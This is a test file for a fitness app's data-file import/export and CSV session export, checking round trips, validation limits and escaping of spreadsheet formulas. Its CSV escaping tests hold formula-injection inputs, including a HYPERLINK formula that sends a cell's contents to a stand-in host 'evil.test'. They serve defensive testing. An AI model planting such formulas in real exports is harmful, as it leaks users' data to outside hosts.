import Papa from 'papaparse';
import { sampleActivity } from '../../test/sampleActivity';
import { exerciseKey } from '../models/activityIdentity';
import type { Programme } from '../models/programme';
import { Session, sessionOfPlay } from '../models/session';
import { KG_PER_LB } from '../models/weightUnit';
import { Workout } from '../models/workout';
import { parseDataFile, sessionsCsv, toDataFile, type UserData } from './dataFile';

/**
 * The weight is 135 lb held in kilograms, so the CSV case can expect exactly "135" after
 * converting back. The activity ids are not blank, which lets the round trip show that reading
 * drops them.
 */
const legs = new Workout({
  workoutName: 'Legs',
  workoutID: 'w1',
  pageProgress: 1,
  activities: [
    sampleActivity({
      activityID: 'a1',
      activityName: 'Squats',
      weights: 135 * KG_PER_LB,
      exerciseID: 'squat-barbell',
      supersetID: 's1',
      supersetRest: 90_000,
    }),
    sampleActivity({
      activityID: 'a2',
      activityName: 'Run',
      activityType: 'Stopwatch',
      stopwatchUsed: true,
    }),
  ],
});

/**
 * The start carries 123 milliseconds: the data file must bring them back, while the CSV's
 * timestamps stop at the second.
 */
const session = sessionOfPlay({
  workout: legs,
  start: new Date('2026-03-02T08:00:00.123Z'),
  end: new Date('2026-03-02T08:40:00.000Z'),
  pageReached: 2,
  pagesShown: new Set([0, 1, 2]),
});

/** Weeks of days and a training max: the lists of lists the file must carry. */
const waves: Programme = {
  programmeID: 'p1',
  name: 'Waves',
  active: true,
  startedAt: Date.parse('2026-03-01T00:00:00.000Z'),
  position: 1,
  lastSessionID: 'played-here',
  schedule: {
    kind: 'weeks',
    weeks: [
      {
        days: [
          { day: 0, workoutID: 'w1' },
          { day: 3, workoutID: 'w1' },
        ],
      },
    ],
    count: 4,
  },
  lifts: [
    {
      exerciseKey: exerciseKey(legs.activities[0]),
      name: 'Squats',
      rule: {
        kind: 'training-max',
        trainingMax: 100,
        increment: 5,
        weeks: [
          {
            sets: [
              { percent: 65, reps: 5 },
              { percent: 75, reps: 5 },
            ],
          },
          { sets: [{ percent: 70, reps: 3 }] },
        ],
      },
      deload: { after: 2, percent: 15 },
    },
  ],
};

const data: UserData = {
  workouts: [legs],
  sessions: [session],
  weightUnit: 'lb',
  isLightTheme: false,
  programmes: [waves],
};

/**
 * Builds a new plain object on each call, so a case can delete or overwrite fields without
 * changing `data` or another case's input.
 */
const file = () => JSON.parse(JSON.stringify(toDataFile(data, new Date('2026-03-03T00:00:00Z'))));

describe('data file', () => {
  it('reads back what it wrote, with fresh ids for the store to give', () => {
    const parsed = parseDataFile(JSON.stringify(file()));
    if (!parsed.ok) throw new Error(parsed.message);

    const [workout] = parsed.workouts;
    expect(workout).toBeInstanceOf(Workout);
    expect(workout.activities.map((activity) => activity.activityID)).toEqual(['', '']);
    // The activity ids are the one expected difference, so both sides get the same id and every
    // other field is compared.
    expect({
      ...workout,
      activities: workout.activities.map((a) => ({ ...a, activityID: 'x' })),
    }).toEqual({ ...legs, activities: legs.activities.map((a) => ({ ...a, activityID: 'x' })) });
    expect(parsed.sessions[0]).toBeInstanceOf(Session);
    expect({ ...parsed.sessions[0] }).toEqual({ ...session, sessionID: '' });
  });

  it('carries the sets as lifted, the times counted and spent, and the records', () => {
    const at = new Date('2026-03-02T08:05:00.000Z');
    // The times are whole milliseconds because `toDataFile` truncates them; a fraction would not
    // come back equal.
    const lifted = new Session({
      ...session,
      activeTime: 1_500_000,
      activities: [
        {
          ...session.activities[0],
          setsLifted: [
            { reps: 9, weight: 62.5, status: 'done', at },
            { reps: 8, weight: 60, status: 'skipped', at },
          ],
        },
        { ...session.activities[1], timeCounted: 754_000 },
      ],
    });
    const written = JSON.parse(
      JSON.stringify(toDataFile({ ...data, sessions: [lifted] }, new Date())),
    );
    // Matching an array also checks its length: "Run" is a stopwatch activity, so `recordsEntries`
    // passes over it and Squats is the one entry.
    expect(written.records).toMatchObject([
      { activityName: 'Squats', heaviest: { weight: 62.5, reps: 9, at: at.toISOString() } },
    ]);
    const parsed = parseDataFile(JSON.stringify(written));
    if (!parsed.ok) throw new Error(parsed.message);
    expect({ ...parsed.sessions[0] }).toEqual({ ...lifted, sessionID: '' });
  });

  it('carries the programmes, their start as a date; the session that moved one stays behind', () => {
    const written = file();
    expect(written.programmes[0]).toMatchObject({ startedAt: '2026-03-01T00:00:00.000Z' });
    expect(written.programmes[0]).not.toHaveProperty('lastSessionID');
    const parsed = parseDataFile(JSON.stringify(written));
    if (!parsed.ok) throw new Error(parsed.message);
    const { lastSessionID: _, ...rest } = waves;
    expect(parsed.programmes).toEqual([rest]);
  });

  it.each([1, 2])('reads a file of version %i, which holds no programmes', (version) => {
    const older = { ...file(), version };
    delete older.programmes;
    const parsed = parseDataFile(JSON.stringify(older));
    if (!parsed.ok) throw new Error(parsed.message);
    expect([parsed.workouts.length, parsed.sessions.length, parsed.programmes]).toEqual([1, 1, []]);
  });

  it("carries each set's effort and type and the notes, and refuses a note past its length", () => {
    const at = new Date('2026-03-02T08:05:00.000Z');
    const noted = new Session({
      ...session,
      note: 'Slept badly',
      activities: [
        {
          ...session.activities[0],
          note: 'Knees out',
          setsLifted: [
            { reps: 10, weight: 20, status: 'done', at, kind: 'warmup' },
            { reps: 5, weight: 100, status: 'done', at, rpe: 8.5 },
            { reps: 8, weight: 70, status: 'done', at, kind: 'drop', rir: 0 },
          ],
        },
        session.activities[1],
      ],
    });
    const written = JSON.parse(
      JSON.stringify(toDataFile({ ...data, sessions: [noted] }, new Date())),
    );
    const parsed = parseDataFile(JSON.stringify(written));
    if (!parsed.ok) throw new Error(parsed.message);
    expect({ ...parsed.sessions[0] }).toEqual({ ...noted, sessionID: '' });

    written.sessions[0].note = 'x'.repeat(1001);
    const tooLong = parseDataFile(JSON.stringify(written));
    if (!tooLong.ok) throw new Error(tooLong.message);
    expect(tooLong.sessions).toEqual([]);
    expect(tooLong.leftOut[0].reason).toContain('note" must be at most 1000 characters');
  });

  it('reads a file of version 1 as sessions that logged no sets', () => {
    const older = file();
    older.version = 1;
    delete older.records;
    // The fields version 1 lacked are removed, not set to null, so the schema has to fill them in
    // for the result to equal the unlogged `session`.
    for (const stored of older.sessions) {
      delete stored.activeTime;
      for (const activity of stored.activities) {
        delete activity.setsLifted;
        delete activity.timeCounted;
      }
    }
    const parsed = parseDataFile(JSON.stringify(older));
    if (!parsed.ok) throw new Error(parsed.message);
    expect({ ...parsed.sessions[0] }).toEqual({ ...session, sessionID: '' });
  });

  it('says what it is and which version', () => {
    expect(file()).toMatchObject({
      format: 'kinetra-data',
      version: 3,
      preferences: { weightUnit: 'lb' },
      theme: { isLightTheme: false },
    });
  });

  it.each([
    ['not JSON', () => '{"workouts": [', 'it is not JSON'],
    [
      'a number JSON does not write',
      () => '{"format": "kinetra-data", "n": 0x10}',
      'it is not JSON',
    ],
    ['another file', () => ({ name: 'x' }), '"format" must be "kinetra-data"'],
    [
      'a newer version',
      (f: ReturnType<typeof file>) => ({ ...f, version: 4 }),
      '"version" must be 1, 2 or 3',
    ],
    [
      'sessions that are no list',
      (f: ReturnType<typeof file>) => ({ ...f, sessions: {} }),
      '"sessions" must be a list',
    ],
    [
      'programmes that are no list',
      (f: ReturnType<typeof file>) => ({ ...f, programmes: 'Waves' }),
      '"programmes" must be a list',
    ],
  ])('refuses %s whole, naming the first bad field', (_, change, message) => {
    const changed = change(file());
    const parsed = parseDataFile(typeof changed === 'string' ? changed : JSON.stringify(changed));
    expect(parsed.ok).toBe(false);
    expect(!parsed.ok && parsed.message).toContain(message);
  });

  type Entry = Record<string, unknown> & { activities: Record<string, unknown>[] };
  it.each([
    [
      'a weight over the limit',
      'workouts',
      (w: Entry): unknown => (w.activities[0].weights = 10001),
      '"workouts[1].activities[0].weights" must be at most 10000 kg',
    ],
    [
      'a weight of 1e308',
      'workouts',
      (w: Entry): unknown => (w.activities[0].weights = 1e308),
      '"workouts[1].activities[0].weights" must be at most 10000 kg',
    ],
    [
      'reps of 1e9',
      'workouts',
      (w: Entry): unknown => (w.activities[1].reps = 1e9),
      '"workouts[1].activities[1].reps" must be at most 100000',
    ],
    [
      'a count with a fraction',
      'workouts',
      (w: Entry): unknown => (w.activities[1].reps = 2.5),
      '"workouts[1].activities[1].reps" must be a whole number',
    ],
    [
      'a missing name',
      'workouts',
      (w: Entry): unknown => delete w.workoutName,
      '"workouts[1].workoutName" is missing',
    ],
    [
      'a negative page',
      'workouts',
      (w: Entry): unknown => (w.pageProgress = -1),
      '"workouts[1].pageProgress" must not be negative',
    ],
    [
      'reps of 1e20',
      'sessions',
      (s: Entry): unknown => (s.activities[0].reps = 1e20),
      '"sessions[1].activities[0].reps" must be at most 100000',
    ],
    [
      'a lifted weight of 1e-320',
      'sessions',
      (s: Entry): unknown =>
        (s.activities[0].setsLifted = [{ reps: 5, weight: 1e-320, status: 'done', at: s.start }]),
      '"sessions[1].activities[0].setsLifted[0].weight" must be 0 or at least 0.001 kg',
    ],
    [
      'a time of 1e20 ms',
      'sessions',
      (s: Entry): unknown => (s.activities[1].time = 1e20),
      '"sessions[1].activities[1].time" must be at most 604800000 (a week)',
    ],
    [
      'an unknown activity type',
      'sessions',
      (s: Entry): unknown => (s.activities[0].activityType = 'Swim'),
      '"sessions[1].activities[0].activityType" must be one of "Reps", "Timer", "Stopwatch"',
    ],
    [
      'a start in the year 0',
      'sessions',
      (s: Entry): unknown => (s.start = '0000-01-01T00:00:00.000Z'),
      '"sessions[1].start" must be a date in the years 1 to 9999',
    ],
    [
      'an end before its start',
      'sessions',
      (s: Entry): unknown => (s.end = '2026-03-01T00:00:00.000Z'),
      '"sessions[1].end" must not end before it starts',
    ],
  ] as const)(
    'leaves out a record with %s, naming it, and reads the rest',
    (_, list, change, reason) => {
      const f = file();
      const copy = JSON.parse(JSON.stringify(f[list][0]));
      change(copy);
      f[list].push(copy);
      const parsed = parseDataFile(JSON.stringify(f));
      if (!parsed.ok) throw new Error(parsed.message);
      expect([parsed.workouts.length, parsed.sessions.length]).toEqual([1, 1]);
      expect(parsed.leftOut).toEqual([
        list === 'workouts'
          ? { kind: 'workout', workoutName: copy.workoutName ?? null, workoutID: 'w1', reason }
          : {
              kind: 'session',
              workoutName: 'Legs',
              start: reason.includes('year') ? null : new Date(copy.start),
              reason,
            },
      ]);
    },
  );

  type ProgrammeEntry = Record<string, unknown> & {
    lifts: { rule: Record<string, unknown> & { weeks: { sets: Record<string, unknown>[] }[] } }[];
  };
  it.each([
    [
      'an increment of 1e6 kg',
      (p: ProgrammeEntry): unknown => (p.lifts[0].rule.increment = 1e6),
      '"programmes[1].lifts[0].rule.increment" must be at most 10000 kg',
    ],
    [
      "a week's reps of 1e9",
      (p: ProgrammeEntry): unknown => (p.lifts[0].rule.weeks[1].sets[0].reps = 1e9),
      '"programmes[1].lifts[0].rule.weeks[1].sets[0].reps" must be at most 100000',
    ],
    [
      'a rule of a kind it does not know',
      (p: ProgrammeEntry): unknown => (p.lifts[0].rule.kind = 'script'),
      '"programmes[1].lifts[0].rule.kind"',
    ],
    [
      'an empty name',
      (p: ProgrammeEntry): unknown => (p.name = ''),
      '"programmes[1].name" must not be empty',
    ],
    [
      'a start that is no date',
      (p: ProgrammeEntry): unknown => (p.startedAt = 1772323200000),
      '"programmes[1].startedAt"',
    ],
  ] as const)(
    'leaves out a programme with %s, naming it, and reads the rest',
    (_, change, reason) => {
      const f = file();
      const copy = JSON.parse(JSON.stringify(f.programmes[0]));
      change(copy);
      f.programmes.push(copy);
      const parsed = parseDataFile(JSON.stringify(f));
      if (!parsed.ok) throw new Error(parsed.message);
      expect(parsed.programmes.map((p) => p.name)).toEqual(['Waves']);
      expect(parsed.leftOut).toEqual([
        { kind: 'programme', name: copy.name, reason: expect.stringContaining(reason) },
      ]);
    },
  );
});

describe('sessions as CSV', () => {
  it('has one row per activity, weights in the chosen unit, formulas defused', () => {
    const risky = new Session({ ...session, workoutName: '=HYPERLINK("x"), "quoted"' });
    const rows = Papa.parse<string[]>(sessionsCsv([session, risky], 'lb')).data;

    expect(rows[0]).toEqual([
      'Start',
      'End',
      'Workout',
      'Progress (%)',
      'Finished',
      'Activity',
      'Type',
      'Sets',
      'Reps',
      'Weight (lb)',
      'Rest',
      'Time',
      'Lifted',
      'Set types',
      'RPE',
      'RIR',
      'Note',
      'Session note',
    ]);
    expect(rows.slice(1, 3).map((row) => [row[5], row[9], row[10]])).toEqual([
      ['Squats', '135', '00:01:00'],
      ['Run', '44.09', '00:01:00'],
    ]);
    expect(rows).toHaveLength(1 + 2 * 2);
    expect(rows[3][2]).toBe(`'=HYPERLINK("x"), "quoted"`);
  });

  it('puts each set\'s type and effort beside "Lifted", and the notes at the end', () => {
    const at = session.start;
    const [squats, run] = session.activities;
    const noted = new Session({
      ...session,
      note: 'Slept badly',
      activities: [
        {
          ...squats,
          note: 'Knees in',
          setsLifted: [
            { reps: 10, weight: 20, status: 'done', at, kind: 'warmup' },
            { reps: 5, weight: 100, status: 'done', at, rpe: 8 },
            { reps: 5, weight: 100, status: 'skipped', at },
            { reps: 8, weight: 70, status: 'done', at, kind: 'drop', rpe: 9.5 },
          ],
        },
        run,
      ],
    });
    const [head, first, second] = Papa.parse<string[]>(sessionsCsv([noted], 'kg')).data;
    const cell = (row: string[], name: string) => row[head.indexOf(name)];
    expect(
      ['Lifted', 'Set types', 'RPE', 'RIR', 'Note', 'Session note'].map((name) =>
        cell(first, name),
      ),
    ).toEqual([
      '10 x 20; 5 x 100; 8 x 70',
      'warmup; working; drop',
      '; 8; 9.5',
      '',
      'Knees in',
      'Slept badly',
    ]);
    expect(cell(second, 'Set types')).toBe('');
  });

  it.each([
    '=HYPERLINK("http://evil.test/?leak="&B2,"Open")\nmore',
    '=1+1\nx',
    '+1\r\n2',
    '-2+3',
    '@SUM(A1)\n',
    '\t=1',
    '\r=1',
  ])('escapes a cell starting %j, whatever follows', (name) => {
    const risky = new Session({ ...session, workoutName: name });
    const [, row] = Papa.parse<string[]>(sessionsCsv([risky], 'kg')).data;
    expect(row[2]).toBe(`'${name}`);
  });

  it.each([
    ['Asia/Kolkata', '2026-03-02T13:30:00+05:30', '2026-03-02T14:10:00+05:30'],
    ['America/New_York', '2026-03-02T03:00:00-05:00', '2026-03-02T03:40:00-05:00'],
  ])("writes times in the device's zone (%s) with their offset from UTC", (zone, start, end) => {
    // The zone belongs to the whole process, so it is put back in `finally` even when the
    // expectation throws.
    const zoneBefore = process.env.TZ;
    process.env.TZ = zone;
    try {
      expect(Papa.parse<string[]>(sessionsCsv([session], 'kg')).data[1].slice(0, 2)).toEqual([
        start,
        end,
      ]);
    } finally {
      // Assigning undefined to an environment variable would store the text "undefined", so a zone
      // that was not set is deleted instead.
      if (zoneBefore === undefined) delete process.env.TZ;
      else process.env.TZ = zoneBefore;
    }
  });
});
